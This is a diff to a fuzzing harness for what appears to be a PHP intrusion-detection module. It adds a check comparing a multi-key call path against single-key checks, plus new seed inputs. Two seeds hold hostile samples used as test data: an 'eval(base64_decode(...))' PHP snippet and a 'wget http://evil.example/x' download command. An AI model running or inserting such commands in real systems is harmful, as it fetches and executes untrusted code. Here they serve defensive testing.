@@ -11,6 +11,10 @@
 // taken from the input), then texts separated by NUL bytes: the subject, then up to ten
 // parameters (a function or script name taken from the input comes before the subject).
 //
+// Bit 4 of the control byte also runs the call through the call path (zarn_hooked_call) under
+// four keys made from the key and level bytes, against the single-key check asked key by key
+// from the same state: result, deciding key and letter queue must be the same.
+//
 // Seeds: corpus/check_chain/, written by this target when ZARN_WRITE_FUZZ_SEEDS names a
 // folder (run it once with -runs=0).
 #include <stdlib.h>
@@ -92,6 +96,8 @@ void write_seeds(const char *dir)
         {"request_start", seed(8 | 1, 2, 0, 0, 1, {""})},
         {"script_rules", seed(12, 0, 0, 13, 2, {"c|", "tcp://smtp.example:25"})},
         {"own_names", seed(4, 0, 0, 200, 200, {"mail", "/var/www/site/uploads/m.php", "m|", "to@example"})},
+        {"keys_rules", seed(0x10, 0, 1, 7, 0, {"e|b|", "eval(base64_decode('x'));"})},
+        {"keys_pd", seed(0x10 | 4 | 1, 0, 3, 15, 4, {"x|e|", "wget http://evil.example/x"})},
     };
     std::filesystem::create_directories(dir);
     for (const Seed &s : seeds) {
@@ -185,6 +191,62 @@ extern "C" int LLVMFuzzerInitialize(int *, char ***)
     return 0;
 }
 
+// The call path under keys against the single-key checks asked one by one; aborts when they
+// differ. The queue starts as queued (one letter or none) for both.
+void compare_call_path(const std::string &func, const uint8_t *record, char first, int level, int key, int log,
+                       int rce)
+{
+    char info[3];
+    if (record != nullptr)
+        zarn_pd_database_make_info(record, info);
+    else if (zarn_is_function_hooked(func.c_str(), info) == nullptr)
+        return;
+    const int32_t keys[4] = {key, key + 1, level, -key};
+    auto start = [&] {
+        zarn_queue_buffer_init(0);
+        if (first)
+            zarn_queue_buffer_add(first);
+        rce_log_mode = rce;
+    };
+    start();
+    zarn_queue_buffer_add((unsigned char)info[0]);
+    char *subject = const_cast<char *>(zarn_queue_buffer_string());
+    int flags = zarn_get_params_flags(info);
+    if (flags)
+        zarn_param_check(subject, nullptr, flags);
+    uint64_t len = zarn_queue_buffer_string_len();
+    check_result want;
+    int want_key = -1;
+    for (int k = 0; k < 4; ++k) {
+        int log_now = k == 3 ? log : 0;
+        if (record != nullptr)
+            zarn_pd_database_check(&want, record, subject, len, log_now, level, keys[k]);
+        else
+            zarn_check_chain(0, &want, log_now, func.c_str(), subject, len, level, keys[k]);
+        if (want.verdict) {
+            if (want.recognizer_code != ZARN_RECOGNIZER_LOG)
+                want_key = k;
+            break;
+        }
+    }
+    std::string want_queue = zarn_queue_buffer_string();
+
+    start();
+    zarn_call c{};
+    c.func_name = func.c_str();
+    c.record = record;
+    memcpy(c.info, info, 3);
+    c.keys = keys;
+    c.key_count = 4;
+    c.level = level;
+    c.log = log;
+    c.action = 1;
+    check_result got;
+    zarn_hooked_call(&c, &got);
+    if (memcmp(&got, &want, sizeof got) != 0 || c.key_index != want_key || want_queue != zarn_queue_buffer_string())
+        abort();
+}
+
 extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
 {
     if (size < 5)
@@ -193,7 +255,7 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
     const int level = (int8_t)data[1];
     const int key = (int8_t)data[2];
     const uint8_t func_index = data[3];
-    const uint8_t script_index = data[4];
+    const uint8_t script_pick = data[4];
     const int log = control & 1;
 
     std::vector<std::string> texts;
@@ -218,7 +280,7 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
     } else {
         func = take();
     }
-    std::string script = script_index < kScriptCount ? std::string(kScripts[script_index]) : take();
+    std::string script = script_pick < kScriptCount ? std::string(kScripts[script_pick]) : take();
     std::string subject = take();
 
     zarn_set_cur_php_fname(nullptr, nullptr, 1);
@@ -260,6 +322,9 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
     }
     if (zarn_result_action(&r, 3) != (r.recognizer_code == 5 ? 0 : 3))
         abort();
+    if ((control & 0x10) && ((control >> 2) & 3) <= 1)
+        compare_call_path(func, ((control >> 2) & 3) == 1 ? record : nullptr, subject.empty() ? '\0' : subject[0],
+                          level, key, log, (control >> 1) & 1);
     (void)zarn_check_open_read(func.c_str(), nullptr, 4, r.rule_id);
     (void)zarn_check_null_file_size(take().c_str());
     (void)zarn_precheck_params_for_inclusion_rinit(script.c_str());
